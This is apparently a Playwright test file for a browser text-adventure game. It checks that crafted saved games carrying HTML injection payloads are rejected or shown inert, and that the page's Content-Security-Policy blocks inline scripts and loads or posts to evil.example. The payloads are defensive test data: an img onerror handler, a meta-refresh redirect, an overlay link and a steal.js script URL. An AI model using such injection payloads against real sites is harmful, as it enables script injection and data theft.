// The page against a crafted saved game and under its Content-Security-Policy.
// A save holding a handler in any of its texts fails to load and none of it
// reaches the page; a save of the whole game, played to an ending, loads.
// The page plays, switches tabs, restyles and sends its error report with no
// violation of its policy, and the policy blocks what it is there to block.
import { describe, expect, it } from 'vitest';
import { memoryStorage } from '../platform/fake.ts';
import { idnameFor } from '../runtime/define.ts';
import { outputState } from '../runtime/output.ts';
import { pagePolicy } from '../frontend/outside/content-policy.ts';
import { writeSave } from '../frontend/save/records.ts';
import { settings } from '../frontend/settings.ts';
import { startHeadlessGame } from '../test/headless-game.ts';
import { ENDINGS, playSteps, road, stepsOf } from '../test/whole-game-road.ts';
import { outputText, passTime, selectTab, typeCommand } from './browser.ts';
import { declineReport, listenForViolations, reloadOnNextSave, reloadOnSaveWith, takeErrors, takeReport, violations, type CraftedRecord } from './crafted-save.ts';
import { gameForEachTest } from './game-session.ts';

const SECOND_MS = 1000;

const game = gameForEachTest({ beforeApp: listenForViolations });

const HANDLER = '<img src=x onerror="document.title=\'injected\'">';
const GURNEYS = idnameFor('gurneys');

describe('a saved game crafted to carry a handler', () => {
  it.each<[string, CraftedRecord, string]>([
    ['a thing\'s alias', { record: GURNEYS + '.alias=string:' + HANDLER }, GURNEYS + '.alias'],
    ['a thing\'s look', { record: GURNEYS + '.look=string:Tipped over. ' + HANDLER }, GURNEYS + '.look'],
    ['a room\'s description', { record: idnameFor('operating room') + '.description=string:' + HANDLER }, idnameFor('operating room') + '.description'],
    ['an item of a list (the verbs of a menu)', { record: GURNEYS + '.displayverbs=stringlist:2', subKeys: [['_0', 'Look at'], ['_1', HANDLER]] },
      GURNEYS + '.displayverbs'],
    ['a dictionary key', { record: GURNEYS + '.notes=stringdictionary:1', subKeys: [['_k0', HANDLER], ['_v0', 'x']] }, GURNEYS + '.notes'],
  ])('in %s fails to load, runs nothing, and a new game begins', async (_where, crafted, label) => {
    const { page } = game;
    await reloadOnSaveWith(page, crafted);
    expect(await takeReport(game)).toEqual(['Failed to load game: The save holds markup the game never prints in ' + label + ': ' + HANDLER]);
    expect(await page.locator('.confirmDialog').innerText()).toContain('Send error report?');
    expect(await outputText(page)).toContain('Open your eyes');
    expect(await outputText(page)).not.toContain('> open my eyes');
    expect([await page.title(), await violations(game.page)]).toEqual(['Game (Mobile)', []]);
  });
});

const PLAYER = idnameFor('player');
/** The "look in" verb, whose answer for a thing without its attribute is an expression of the thing's attributes. */
const LOOK_IN = idnameFor('k9');

/** Markup planted in what the player typed: each of these would act on the page if it were parsed. */
const TYPED_MARKUP: [what: string, markup: string, selector: string][] = [
  ['a picture with a handler', HANDLER, 'img[src="x"]'],
  ['a refresh that sends the page elsewhere', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', 'meta[http-equiv="refresh"]'],
  ['a link over the whole screen', '<a href="https://evil.example/" style="position:fixed;inset:0;z-index:99">tap</a>', 'a[href^="https://evil.example"]'],
];

/** Where typed text is printed: the records that make a reader print the queue, what the player does then, and where it shows. */
const TYPED_TEXT_READERS: [reader: string, records: CraftedRecord[], line: string | null, shownIn: string][] = [
  ['the status pane, naming the queue among the player\'s status lines',
    [{ record: PLAYER + '.statusattributes=stringdictionary:1', subKeys: [['_k0', 'commandqueue'], ['_v0', '']] }], null, '#statusVars'],
];

/** A verb whose answer is an expression of the thing's attributes, made to print the queue: a save may not change it. */
const QUEUE_PRINTING_VERB: CraftedRecord = { record: LOOK_IN + '.defaultexpression=string:object.commandqueue' };

/** The player's queue holding the markup, as a crafted change record. */
const queueHolding = (markup: string): CraftedRecord => ({ record: PLAYER + '.commandqueue=stringlist:1', subKeys: [['_0', markup]] });

/** Nothing of the markup is in the page: no element it would make, the page's title and address its own, no violation. */
async function expectNothingPlanted(address: string, selector: string): Promise<void> {
  const { page } = game;
  expect(await page.locator(selector).count()).toBe(0);
  expect([await page.title(), page.url(), await violations(page)]).toEqual(['Game (Mobile)', address, []]);
}

/** A turn's save succeeds and the next start loads it, with still nothing of the markup in the page. */
async function expectSavedAndLoadedOn(selector: string): Promise<void> {
  const { page } = game;
  await reloadOnNextSave(page);
  await passTime(page, SECOND_MS);
  expect(await takeReport(game)).toEqual([]);
  expect(await outputText(page)).toContain('> look');
  expect(await page.locator(selector).count()).toBe(0);
}

describe('a saved game crafted to plant markup in what the player typed', () => {
  it.each(TYPED_TEXT_READERS.flatMap(([reader, records, line, shownIn]) =>
    TYPED_MARKUP.map(([what, markup, selector]) => [reader, what, records, line, shownIn, markup, selector] as const)))(
    'read by %s, %s: the page shows the text as typed, parses none of it, and saves and loads on',
    async (_reader, _what, records, line, shownIn, markup, selector) => {
      const { page } = game;
      const address = page.url();
      await reloadOnSaveWith(page, ...records, queueHolding(markup));
      if (line) await typeCommand(page, line);
      await passTime(page, SECOND_MS);
      const shownText = () => page.locator(shownIn).evaluate((element) => element.textContent ?? '');
      expect(await shownText()).toContain(markup);
      await expectNothingPlanted(address, selector);

      await expectSavedAndLoadedOn(selector);
      if (line) expect(await shownText()).toContain(markup);
    },
  );
});

describe('a saved game crafted to make a verb print what the player typed', () => {
  it.each(TYPED_MARKUP)('%s: the load refuses it, nothing reaches the page, and the new game saves and loads on',
    async (_what, markup, selector) => {
      const { page } = game;
      const address = page.url();
      await reloadOnSaveWith(page, QUEUE_PRINTING_VERB, queueHolding(markup));
      expect(await takeReport(game)).toEqual(['Failed to load game: The save changes what play never changes: ' + LOOK_IN + '.defaultexpression']);
      await declineReport(page);
      await typeCommand(page, 'open my eyes');
      await typeCommand(page, 'look in me');
      await passTime(page, SECOND_MS);
      await expectNothingPlanted(address, selector);

      await expectSavedAndLoadedOn(selector);
    },
  );
});

describe('a saved game of the whole road, through the heart room to an ending', () => {
  it('loads: the transcript is shown again and play goes on at the ending', async () => {
    playSteps(startHeadlessGame(), stepsOf(road(ENDINGS.Inferno!.choices)));
    const storage = memoryStorage();
    writeSave(storage, { output: outputState.allOutput, commandLog: null });
    const { page } = game;
    await page.evaluate((entries) => {
      localStorage.clear();
      for (const [key, value] of entries) localStorage.setItem(key, value);
    }, [...storage.entries]);
    await page.reload();
    await passTime(page, SECOND_MS);
    // The text as read, whether or not the page has laid out the long transcript's blocks out of sight.
    const paneText = async () => (await page.locator('#divOutput').textContent()) ?? '';
    const shown = await paneText();
    expect(shown).toContain('You have achieved the Inferno ending.');
    expect(shown).toContain('> x mirror');
    await typeCommand(page, 'look');
    expect((await paneText()).slice(shown.length)).toContain('You have achieved the Inferno ending.');
    expect(await violations(game.page)).toEqual([]);
  });
});

describe('the error report\'s question', () => {
  it('is answered by no stray Enter, and no by Escape: nothing is sent', async () => {
    const { page } = game;
    const sent: string[] = [];
    page.on('request', (request) => {
      if (request.url() === settings.errorReportUrl) sent.push(request.method());
    });
    await reloadOnSaveWith(page, { record: GURNEYS + '.alias=string:' + HANDLER });
    expect(await takeReport(game)).toEqual([expect.stringMatching(/^Failed to load game: /)]);
    const question = page.locator('.confirmDialog');
    await page.keyboard.press('Enter');
    await passTime(page, SECOND_MS);
    expect(await question.isVisible()).toBe(true);
    await page.keyboard.press('Escape');
    await question.waitFor({ state: 'detached' });
    await passTime(page, SECOND_MS);
    expect(sent).toEqual([]);
  });
});

describe('the page under its policy', () => {
  it('plays, switches tabs, shows its pictures, restyles and sends its report with no violation', async () => {
    const { page } = game;
    expect(await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')).toBe(pagePolicy());
    for (const line of ['open my eyes', 'take sheet', 'take scalpel', 'x gurneys']) await typeCommand(page, line);
    await passTime(page, SECOND_MS);
    for (const tab of ['selectTabInventory', 'selectTabObjects', 'selectTabExits', 'selectTabMore'] as const) await selectTab(page, tab);
    // The logos load lazily once their screen shows, so wait for their decoding before asking.
    const logos = await page.locator('#aboutContent img').evaluateAll((pictures) =>
      Promise.all(pictures.map((picture) => (picture as HTMLImageElement).decode().then(() => (picture as HTMLImageElement).naturalWidth > 0, () => false))),
    );
    expect(logos).toEqual([true, true]);
    await page.click('#button-options');
    await page.selectOption('#fontOptions', 'serif');
    await page.selectOption('#fontSize', '18');
    await selectTab(page, 'selectTabGame');
    await passTime(page, SECOND_MS);
    expect(await page.locator('#divOutput span').first().evaluate((span) => getComputedStyle(span).fontFamily)).toBe('serif');

    await page.route(settings.errorReportUrl, (route) => route.fulfill({ status: 200, headers: { 'Access-Control-Allow-Origin': '*' }, body: '' }));
    await reloadOnSaveWith(page, { record: GURNEYS + '.alias=string:' + HANDLER });
    const confirmed = page.waitForEvent('dialog', (dialog) => dialog.message() === 'Error report sent successfully.');
    await page.getByRole('button', { name: 'Yes' }).click();
    await confirmed;
    expect(await takeReport(game)).toEqual([expect.stringMatching(/^Failed to load game: /), 'Error report sent successfully.']);
    expect(await violations(game.page)).toEqual([]);
  });

  it('refuses every string as HTML, script or script address, and blocks whatever would load or post elsewhere', async () => {
    const { page } = game;
    await page.route('https://www.youtube.com/**', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>player</p>' }));
    const refused = await page.evaluate(async () => {
      const ran = (what: string) => `(window.ran ??= []).push('${what}')`;
      const pane = document.getElementById('divOutput')!;
      const attempts: [string, () => void][] = [
        ['HTML with a handler', () => pane.insertAdjacentHTML('beforeend', `<img src="img/icon.svg" onload="${ran('handler')}">`)],
        ['a handler set on an element', () => document.createElement('img').setAttribute('onload', ran('handler attribute'))],
        ['an inline script', () => {
          const script = document.createElement('script');
          script.textContent = ran('inline script');
          document.body.append(script);
        }],
        ['a script from another site', () => {
          document.createElement('script').src = 'https://evil.example/steal.js';
        }],
        ['a frame\'s own document', () => {
          document.createElement('iframe').srcdoc = `<script>${ran('srcdoc')}</script>`;
        }],
        ['a policy of its own', () => (window as unknown as { trustedTypes: { createPolicy(name: string, rules: object): void } })
          .trustedTypes.createPolicy('mine', { createHTML: (html: string) => html })],
      ];
      const refusals = attempts.filter(([, attempt]) => {
        try {
          attempt();
          return false;
        } catch (failure) {
          return failure instanceof TypeError;
        }
      }).map(([what]) => what);
      const append = (tag: 'img' | 'iframe', address: string) => {
        const element = document.createElement(tag);
        element.src = address;
        pane.append(element);
      };
      append('img', 'https://evil.example/eye.png');
      append('iframe', 'https://evil.example/');
      append('iframe', 'https://www.youtube.com/embed/x');
      await fetch('https://evil.example/post', { method: 'POST' }).catch(() => {});
      return refusals;
    });
    await passTime(page, SECOND_MS);
    expect(refused).toEqual([
      'HTML with a handler', 'a handler set on an element', 'an inline script', 'a script from another site', 'a frame\'s own document', 'a policy of its own',
    ]);
    expect(await page.evaluate(() => window.ran ?? [])).toEqual([]);
    const sink = 'require-trusted-types-for trusted-types-sink';
    expect((await violations(page)).sort()).toEqual([
      sink, sink, sink, sink, sink, 'trusted-types trusted-types-policy',
      'img-src https://evil.example/eye.png', 'frame-src https://evil.example', 'connect-src https://evil.example/post',
    ].sort());
    const refusals = takeErrors(game, (error) => error.startsWith('console: '));
    expect(refusals.filter((refusal) => !/Content Security Policy|Trusted|trusted-types/.test(refusal))).toEqual([]);
  });
});
